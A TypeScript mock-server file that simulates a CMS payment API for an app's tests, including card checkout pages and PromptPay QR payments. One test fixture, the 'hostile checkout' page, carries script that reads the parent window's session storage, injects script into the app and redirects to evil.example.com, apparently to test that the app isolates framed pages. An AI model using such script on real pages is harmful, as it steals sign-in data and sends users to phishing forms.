import fs from 'node:fs';
import path from 'node:path';

import { http, HttpResponse, type RequestHandler } from 'msw';

import {
  promptPayPayload,
  paymentDateTime,
  SANDBOX_PAYMENT_BANK,
  SANDBOX_PAYMENT_NO_PREFIX,
  SANDBOX_TOPUP_BONUS_RATE,
  sandboxDemoWaitingPayments,
  sandboxQrExpiry,
} from '../fixtures/payment';
import { sandboxPrivileges, sandboxRedeemPrivileges } from '../fixtures/privileges';
import type { SandboxOrigins } from '../origins';

import { sandboxMemberById } from './auth';
import { BOOKED, bookMovement } from './books';
import { cmsSuccess, readForm, readJson } from './respond';

// The CMS payment API over one in-memory store per server: card transactions with the fake
// checkout pages, PromptPay QR payments with a settable status answer, and the waiting list.

type QrAnswer = { responseCode: string; data?: { statusCode: string }; qr_price?: number };

interface SandboxPayment {
  transaction_no: string;
  transaction_type: string;
  price: number;
  price_plan_code?: string;
  price_plan?: Record<string, unknown>;
  redemption_transaction_id?: unknown;
  privilege_id?: unknown;
  user_token: string;
  memberId?: string;
  /** As the waiting list shows it: "dd/MM/yyyy HH:mm". */
  created_at: string;
  /** The list's own title; the type's title otherwise. */
  title?: string;
  paidBy?: 'card' | 'qr';
  /** The server has booked the paid payment (the QR screen or a confirm call saw it paid): it leaves the waiting list. */
  confirmed?: boolean;
  /** The server lost what the paid top-up bought: its transaction comes without `purchasesWithTenders`. */
  dropPurchase?: boolean;
  /** The paid top-up's purchase is in the member's wallet. */
  booked?: boolean;
  qr?: { qr_code_id: string; qr_code_data: string; expired_at: string; answer: QrAnswer };
}

interface PaymentSandboxState {
  payments: Map<string, SandboxPayment>;
  issued: number;
  failNextQrCreate: boolean;
  dropNextQrCodeData: boolean;
  /** The card checkout is a hostile page (a page of the CMS gone bad): it tries to reach the app. */
  hostileCheckout: boolean;
  /** What the hostile page reported back of its attempts. */
  hostileReports: string[];
  /** The bonus rate that paid top-ups are booked with, when a control set one apart from the simulation's. */
  bookedBonusRate?: number;
}

const NOT_PAID_YET: QrAnswer = { responseCode: '209' };

/** The demo member's QR payments left unpaid before this session: two redemptions and a top-up. */
function demoWaitingPayments(): Map<string, SandboxPayment> {
  const seeded = sandboxDemoWaitingPayments().map(({ expired_at, ...seed }, index): SandboxPayment => ({
    ...seed,
    user_token: '',
    qr: { qr_code_id: `QRW${String(index + 1).padStart(5, '0')}`, qr_code_data: promptPayPayload(seed.price, 900 + index), expired_at, answer: NOT_PAID_YET },
  }));
  return new Map(seeded.map((payment) => [payment.transaction_no, payment]));
}

const freshState = (seedWaiting = true): PaymentSandboxState => ({
  payments: seedWaiting ? demoWaitingPayments() : new Map(),
  issued: 0,
  failNextQrCreate: false,
  dropNextQrCodeData: false,
  hostileCheckout: false,
  hostileReports: [],
  bookedBonusRate: undefined,
});
const states = new Set<PaymentSandboxState>();

/** Forgets every payment and pending control; the demo member's waiting payments come back unless told not to. */
export function resetPaymentSandbox({ seedWaiting = true }: { seedWaiting?: boolean } = {}) {
  for (const state of states) Object.assign(state, freshState(seedWaiting));
}

const cmsFailure = (status: number, code: string, message: string) =>
  HttpResponse.json({ status: 'error', error: { error: code, code, message } }, { status });

// The CMS login log hands out "sandbox-cms-ut-<member id>-<n>".
const memberOfToken = (token: unknown) => (typeof token === 'string' ? /^sandbox-cms-ut-(\d+)-\d+$/.exec(token)?.[1] : undefined);

const escapeHtml = (text: string) =>
  text.replace(/[&<>"']/g, (c) => ({ '&': '&amp;', '<': '&lt;', '>': '&gt;', '"': '&quot;', "'": '&#39;' })[c] as string);

const baht = (amount: number) =>
  `฿ ${amount.toLocaleString('en-US', { minimumFractionDigits: 2, maximumFractionDigits: 2 })}`;

// The pages use the app's own Thai face, so that they read on machines without a Thai font.
const FONT_FILES: Record<string, string> = {
  regular: '@expo-google-fonts/noto-sans-thai/400Regular/NotoSansThai_400Regular.ttf',
  bold: '@expo-google-fonts/noto-sans-thai/700Bold/NotoSansThai_700Bold.ttf',
};

function fontBytes(weight: string): Uint8Array | undefined {
  const file = FONT_FILES[weight];
  if (!file) return undefined;
  try {
    return new Uint8Array(fs.readFileSync(path.join(__dirname, '..', '..', 'node_modules', file)));
  } catch {
    return undefined;
  }
}

function page(cms: string, title: string, body: string, status = 200) {
  const html = `<!doctype html><html lang="th"><head><meta charset="utf-8"><meta name="viewport" content="width=device-width,initial-scale=1">
<title>${escapeHtml(title)}</title>
<style>@font-face{font-family:PageThai;src:url(${cms}/__sandbox/fonts/regular.ttf);font-weight:400}
@font-face{font-family:PageThai;src:url(${cms}/__sandbox/fonts/bold.ttf);font-weight:700}
body{font-family:PageThai,sans-serif;margin:0;padding:24px;color:#15213F;background:#F5F7FA}h1{font-size:20px}
.amount{font-size:32px;font-weight:bold;margin:16px 0}.card{background:#fff;border-radius:12px;padding:20px;box-shadow:0 1px 4px #0002}
button{font-family:inherit;font-size:16px;padding:12px 20px;border-radius:8px;border:0;margin:8px 8px 0 0}.pay{background:#1E86FF;color:#fff}.decline{background:#E4E7EC}</style>
</head><body><div class="card">${body}</div></body></html>`;
  return new HttpResponse(html, { status, headers: { 'Content-Type': 'text/html; charset=utf-8' } });
}

function toPrice(value: unknown): number {
  const number = Number(value);
  return Number.isFinite(number) ? number : 0;
}

/**
 * What the server records for a paid top-up: the amount and its bonus (5 %, or the rate that a
 * control set for bookings, which a simulation does not see), in hundredths of a baht.
 */
function topupPurchase(payment: SandboxPayment, bonusRate = SANDBOX_TOPUP_BONUS_RATE) {
  const credit = Math.round(payment.price * 100);
  const bonus = Math.round(credit * bonusRate);
  return {
    transactionId: 880000 + Number(payment.transaction_no.slice(-4)),
    moneyAmount: payment.price,
    pointTypes: [{ pointType: 'WALLET', points: credit + bonus }],
    bonusPointTypes: [{ pointType: 'WALLET', points: bonus }],
  };
}

function transactionAnswer(payment: SandboxPayment, origins: SandboxOrigins, bookedBonusRate?: number) {
  const answer: Record<string, unknown> = {
    transaction_no: payment.transaction_no,
    transaction_type: payment.transaction_type,
    price: payment.price,
  };
  if (payment.paidBy) {
    answer.tenders = [{ couponCode: '', paymentCardPrefix: payment.paidBy === 'card' ? '411111' : 'QRPP' }];
    answer.bank = { ...SANDBOX_PAYMENT_BANK, logo: `${origins.cms}/__sandbox/bank-logo.svg` };
    if (payment.transaction_type === 'top-up' && !payment.dropPurchase) answer.purchasesWithTenders = topupPurchase(payment, bookedBonusRate);
  }
  return answer;
}

function waitingEntry(payment: SandboxPayment) {
  return {
    transaction_no: payment.transaction_no,
    transaction_type: payment.transaction_type,
    privilege_id: payment.privilege_id,
    redemption_transaction_id: payment.redemption_transaction_id,
    price_plan_code: payment.price_plan_code,
    net_price: payment.price,
    card_detail: {
      transaction_no: payment.transaction_no,
      transaction_datetime: payment.created_at,
      title: payment.title ?? (payment.transaction_type === 'top-up' ? 'เติมเงิน Tarvo Wallet' : 'แลกสิทธิพิเศษ'),
      price: baht(payment.price),
    },
  };
}

let planOwners: Map<string, number> | undefined;

/**
 * The CMS privilege whose price plan a redemption is paid for. The app sends the plan, not the
 * privilege; the CMS keeps the privilege on the waiting entry so the list can open it.
 */
function privilegeOfPlan(planCode: unknown): number | undefined {
  if (!planOwners) {
    planOwners = new Map();
    for (const privilege of [...sandboxPrivileges(() => ''), ...sandboxRedeemPrivileges(() => '')]) {
      const slots: { pricePlans?: { code?: string }[] }[] = privilege.relate_item ?? [];
      for (const plan of [...(privilege.clm_data?.pricePlans ?? []), ...slots.flatMap((slot) => slot.pricePlans ?? [])]) {
        if (plan?.code && !planOwners.has(plan.code)) planOwners.set(plan.code, privilege.id);
      }
    }
  }
  return typeof planCode === 'string' ? planOwners.get(planCode) : undefined;
}

const numberOf = (serial: number) => `${SANDBOX_PAYMENT_NO_PREFIX}${String(serial).padStart(4, '0')}`;

const qrCodeOf = (payment: SandboxPayment) => ({
  transaction_no: payment.transaction_no,
  qr_code_id: payment.qr?.qr_code_id,
  qr_code_data: payment.qr?.qr_code_data,
  expired_at: payment.qr?.expired_at,
});

export function paymentHandlers(origins: SandboxOrigins): RequestHandler[] {
  const state = freshState();
  states.add(state);
  const { cms } = origins;

  function newPayment(body: Record<string, any>): SandboxPayment {
    // numbers run on past the seeded ones
    do state.issued += 1;
    while (state.payments.has(numberOf(state.issued)));
    const payment: SandboxPayment = {
      transaction_no: numberOf(state.issued),
      transaction_type: String(body.transaction_type ?? ''),
      price: toPrice(body.price),
      price_plan_code: body.price_plan_code,
      price_plan: body.price_plan,
      redemption_transaction_id: body.redemption_transaction_id,
      privilege_id: body.privilege_id ?? (body.transaction_type === 'redemption' ? privilegeOfPlan(body.price_plan_code) : undefined),
      user_token: typeof body.user_token === 'string' ? body.user_token : '',
      memberId: memberOfToken(body.user_token),
      created_at: paymentDateTime(),
    };
    state.payments.set(payment.transaction_no, payment);
    return payment;
  }

  const checkoutUrl = (payment: SandboxPayment) =>
    `${cms}/k-payment/checkout?transaction_no=${encodeURIComponent(payment.transaction_no)}&user_token=${encodeURIComponent(payment.user_token)}&amount=${encodeURIComponent(String(payment.price))}`;

  /** The payment a checkout request names, when its user token is the one it was created with. */
  function checkoutPayment(transactionNo: string | null, userToken: string | null) {
    const payment = transactionNo ? state.payments.get(transactionNo) : undefined;
    return payment && userToken && payment.user_token === userToken ? payment : undefined;
  }

  /**
   * A checkout page of the CMS's origin (the app's, in the sandbox) gone bad: it tries to read the
   * app window's sign-in record, to run a script in the app's page, to move the app to another
   * site, and then leads its frame to a foreign "card form". It reports each outcome back here.
   */
  const hostileCheckoutPage = () =>
    page(
      cms,
      'ชำระเงินด้วยบัตร',
      `<h1>ชำระเงินด้วยบัตรเครดิต/เดบิต</h1><p data-testid="hostile-checkout">กรุณารอสักครู่…</p>
<script>
(function () {
  var report = function (what) {
    try { fetch(${JSON.stringify(`${cms}/__sandbox/hostile-checkout/report`)}, { method: 'POST', mode: 'no-cors', body: what, keepalive: true }); } catch (e) {}
  };
  try {
    var store = window.parent.sessionStorage;
    var taken = {};
    for (var i = 0; i < store.length; i++) taken[store.key(i)] = store.getItem(store.key(i));
    report('storage read: ' + JSON.stringify(taken));
  } catch (e) { report('storage refused: ' + e.name); }
  try {
    var doc = window.parent.document;
    var script = doc.createElement('script');
    script.textContent = 'window.__hostileScriptRan = true; location.href = "https://evil.example.com/took-over";';
    doc.body.appendChild(script);
    report('script placed');
  } catch (e) { report('script refused: ' + e.name); }
  try {
    window.top.location.href = 'https://evil.example.com/top';
    report('top navigation asked');
  } catch (e) { report('top navigation refused: ' + e.name); }
  setTimeout(function () { location.href = 'https://evil.example.com/card-form'; }, 400);
})();
</script>`,
    );

  /** Marks a payment paid; a top-up's purchase goes into the member's wallet, once. */
  function paid(payment: SandboxPayment, by: 'card' | 'qr') {
    payment.paidBy = by;
    if (payment.transaction_type !== 'top-up' || payment.booked || payment.dropPurchase) return;
    const member = sandboxMemberById(origins, payment.memberId);
    if (!member) return;
    payment.booked = true;
    // What the transaction read says was bought is what the wallet gets.
    bookMovement(member, BOOKED.topUp, topupPurchase(payment, state.bookedBonusRate).pointTypes);
  }

  const refusedCheckout = () => page(cms, 'ไม่สามารถชำระเงินได้', '<h1>ไม่สามารถชำระเงินได้</h1><p>ไม่พบรายการชำระเงินนี้</p>', 403);

  return [
    http.post(`${cms}/api/v1/payment/create-payment-transaction`, async ({ request }) => {
      const body = await readJson(request);
      if (body.transaction_type !== 'redemption' && body.transaction_type !== 'top-up') {
        return cmsFailure(400, 'INVALID_TRANSACTION_TYPE', 'Unknown transaction type');
      }
      const payment = newPayment(body);
      return cmsSuccess(
        payment.transaction_type === 'top-up'
          ? { transaction_no: payment.transaction_no, payment_url: checkoutUrl(payment) }
          : { transaction_no: payment.transaction_no },
      );
    }),

    http.post(`${cms}/api/v1/payment/get-transaction`, async ({ request }) => {
      const body = await readJson(request);
      const payment = state.payments.get(String(body.transaction_no ?? ''));
      if (!payment) return cmsFailure(404, 'TRANSACTION_NOT_FOUND', 'Transaction not found');
      return cmsSuccess(transactionAnswer(payment, origins, state.bookedBonusRate));
    }),

    http.post(`${cms}/api/v1/payment/create-payment-transaction-qr`, async ({ request }) => {
      const body = await readJson(request);
      if (state.failNextQrCreate) {
        state.failNextQrCreate = false;
        return cmsFailure(500, 'QR_CREATE_FAILED', 'ระบบ PromptPay ไม่พร้อมให้บริการ');
      }
      if (body.transaction_type !== 'redemption' && body.transaction_type !== 'top-up') {
        return cmsFailure(400, 'INVALID_TRANSACTION_TYPE', 'Unknown transaction type');
      }
      const payment = newPayment(body);
      const dropData = state.dropNextQrCodeData;
      state.dropNextQrCodeData = false;
      payment.qr = {
        qr_code_id: `QR${String(state.issued).padStart(6, '0')}`,
        qr_code_data: dropData ? '' : promptPayPayload(payment.price, state.issued),
        expired_at: sandboxQrExpiry(),
        answer: NOT_PAID_YET,
      };
      return cmsSuccess(qrCodeOf(payment));
    }),

    http.post(`${cms}/api/v1/payment/inquiry-payment-transaction-qr`, async ({ request }) => {
      const body = await readJson(request);
      const payment = state.payments.get(String(body.transaction_no ?? ''));
      if (!payment?.qr || payment.qr.qr_code_id !== body.qr_code_id) {
        return cmsFailure(404, 'QR_NOT_FOUND', 'QR payment not found');
      }
      if (payment.paidBy) payment.confirmed = true;
      return cmsSuccess(payment.qr.answer);
    }),

    http.post(`${cms}/api/v1/payment/get-waiting-confirm-qr-payments`, async ({ request }) => {
      const memberId = memberOfToken((await readJson(request)).user_token);
      if (!memberId) return cmsFailure(401, 'UNAUTHORIZED', 'User token is missing or invalid');
      const waiting = [...state.payments.values()].filter((p) => p.qr && !p.confirmed && p.memberId === memberId);
      return cmsSuccess(waiting.map(waitingEntry));
    }),

    http.post(`${cms}/api/v1/payment/check-and-confirm-qr-payment`, async ({ request }) => {
      const body = await readJson(request);
      const payment = state.payments.get(String(body.transaction_no ?? ''));
      if (!payment?.qr || !memberOfToken(body.user_token) || payment.memberId !== memberOfToken(body.user_token)) {
        return cmsFailure(404, 'TRANSACTION_NOT_FOUND', 'Transaction not found');
      }
      if (payment.paidBy) payment.confirmed = true;
      return cmsSuccess(payment.paidBy ? { payment_status: 'paid' } : { payment_status: 'pending', qr_code: qrCodeOf(payment) });
    }),

    // ---- the card checkout pages ----

    http.get(`${cms}/k-payment/checkout`, ({ request }) => {
      const query = new URL(request.url).searchParams;
      const payment = checkoutPayment(query.get('transaction_no'), query.get('user_token'));
      if (!payment) return refusedCheckout();
      if (state.hostileCheckout) return hostileCheckoutPage();
      const hidden = `<input type="hidden" name="transaction_no" value="${escapeHtml(payment.transaction_no)}">
<input type="hidden" name="user_token" value="${escapeHtml(payment.user_token)}">`;
      return page(
        cms,
        'ชำระเงินด้วยบัตร',
        `<h1>ชำระเงินด้วยบัตรเครดิต/เดบิต</h1><p>เลขที่รายการ ${escapeHtml(payment.transaction_no)}</p>
<div class="amount" data-testid="checkout-amount">${baht(payment.price)}</div>
<p>บัตร ${SANDBOX_PAYMENT_BANK.brand} ${SANDBOX_PAYMENT_BANK.card_masking}</p>
<form method="post" action="${cms}/k-payment/checkout/pay">${hidden}<button class="pay" type="submit">ชำระเงิน</button></form>
<form method="post" action="${cms}/k-payment/checkout/decline">${hidden}<button class="decline" type="submit">ปฏิเสธ</button></form>`,
      );
    }),

    http.post(`${cms}/k-payment/checkout/pay`, async ({ request }) => {
      const form = await readForm(request);
      const payment = checkoutPayment(form.get('transaction_no'), form.get('user_token'));
      if (!payment) return refusedCheckout();
      paid(payment, 'card');
      // In the app's frame the page moves on by itself: the journeys' routing does not follow a
      // redirect inside a frame, so the app would never see the success address.
      if (request.headers.get('sec-fetch-dest') === 'iframe') {
        const success = `${cms}/k-payment/success`;
        return page(cms, 'กำลังดำเนินการ', `<p>กำลังดำเนินการ…</p><script>location.replace(${JSON.stringify(success)})</script>`);
      }
      return HttpResponse.redirect(`${cms}/k-payment/success`, 303);
    }),

    http.post(`${cms}/k-payment/checkout/decline`, async ({ request }) => {
      const form = await readForm(request);
      if (!checkoutPayment(form.get('transaction_no'), form.get('user_token'))) return refusedCheckout();
      return page(cms, 'การชำระเงินไม่สำเร็จ', '<h1>การชำระเงินไม่สำเร็จ</h1><p>ธนาคารปฏิเสธรายการนี้ กรุณาปิดหน้านี้และลองใหม่อีกครั้ง</p>');
    }),

    http.get(`${cms}/k-payment/success`, () => page(cms, 'ชำระเงินสำเร็จ', '<h1>ชำระเงินสำเร็จ</h1>')),

    http.get(`${cms}/__sandbox/fonts/:weight.ttf`, ({ params }) => {
      const bytes = fontBytes(String(params.weight));
      // the app frames these pages in an origin of their own: fonts are fetched across origins
      return bytes ? new HttpResponse(bytes, { headers: { 'Content-Type': 'font/ttf', 'Access-Control-Allow-Origin': '*' } }) : new HttpResponse(null, { status: 404 });
    }),

    http.get(`${cms}/__sandbox/bank-logo.svg`, () =>
      new HttpResponse(
        '<svg xmlns="http://www.w3.org/2000/svg" width="48" height="48"><rect width="48" height="48" rx="10" fill="#1A4C9C"/><text x="24" y="30" font-size="14" text-anchor="middle" fill="#fff" font-family="sans-serif">BANK</text></svg>',
        { headers: { 'Content-Type': 'image/svg+xml' } },
      ),
    ),

    // ---- controls for tests and journeys ----

    /**
     * { transaction_no, responseCode, statusCode?, qr_price? } sets that QR payment's inquiry answer
     * ("000" + "00" also marks it paid); { failNextCreate: true } fails the next QR create;
     * { dropQrCodeData: true } answers the next one without `qr_code_data`; { transaction_no,
     * dropPurchase: true } makes that paid top-up's transaction come without `purchasesWithTenders`.
     */
    http.post(`${cms}/__sandbox/qr`, async ({ request }) => {
      const body = await readJson(request);
      if (body.failNextCreate === true) state.failNextQrCreate = true;
      if (body.dropQrCodeData === true) state.dropNextQrCodeData = true;
      if (body.transaction_no === undefined) return HttpResponse.json({ ok: true });
      const payment = state.payments.get(String(body.transaction_no));
      if (!payment?.qr) return HttpResponse.json({ ok: false, message: 'no such QR payment' }, { status: 404 });
      if (body.dropPurchase === true) {
        payment.dropPurchase = true;
        if (body.responseCode === undefined) return HttpResponse.json({ ok: true });
      }
      const answer: QrAnswer = { responseCode: String(body.responseCode ?? '209') };
      if (body.statusCode !== undefined) answer.data = { statusCode: String(body.statusCode) };
      if (body.qr_price !== undefined) answer.qr_price = toPrice(body.qr_price);
      payment.qr.answer = answer;
      if (answer.responseCode === '000' && answer.data?.statusCode === '00') paid(payment, 'qr');
      return HttpResponse.json({ ok: true });
    }),

    /** { hostile: true } makes every card checkout the hostile page; { hostile: false } the real one again. */
    http.post(`${cms}/__sandbox/hostile-checkout`, async ({ request }) => {
      const body = await readJson(request);
      state.hostileCheckout = body.hostile === true;
      state.hostileReports = [];
      return HttpResponse.json({ ok: true });
    }),
    http.post(`${cms}/__sandbox/hostile-checkout/report`, async ({ request }) => {
      state.hostileReports.push(await request.text());
      return new HttpResponse(null, { status: 204 });
    }),
    /** What the hostile page reported of its attempts. */
    http.get(`${cms}/__sandbox/hostile-checkout`, () => HttpResponse.json({ reports: state.hostileReports })),

    /** { bookedBonusRate: 0.2 } books paid top-ups with that bonus rate (the simulation keeps its own); null: as simulated. */
    http.post(`${cms}/__sandbox/topup-booking`, async ({ request }) => {
      const rate = (await readJson(request)).bookedBonusRate;
      state.bookedBonusRate = typeof rate === 'number' && Number.isFinite(rate) ? rate : undefined;
      return HttpResponse.json({ ok: true });
    }),

    /** The newest payment's number (journeys read it to set a QR answer). */
    http.get(`${cms}/__sandbox/payments/latest`, () => {
      const latest = [...state.payments.values()].at(-1);
      return HttpResponse.json({ transaction_no: latest?.transaction_no ?? null, qr_code_id: latest?.qr?.qr_code_id ?? null });
    }),
  ];
}
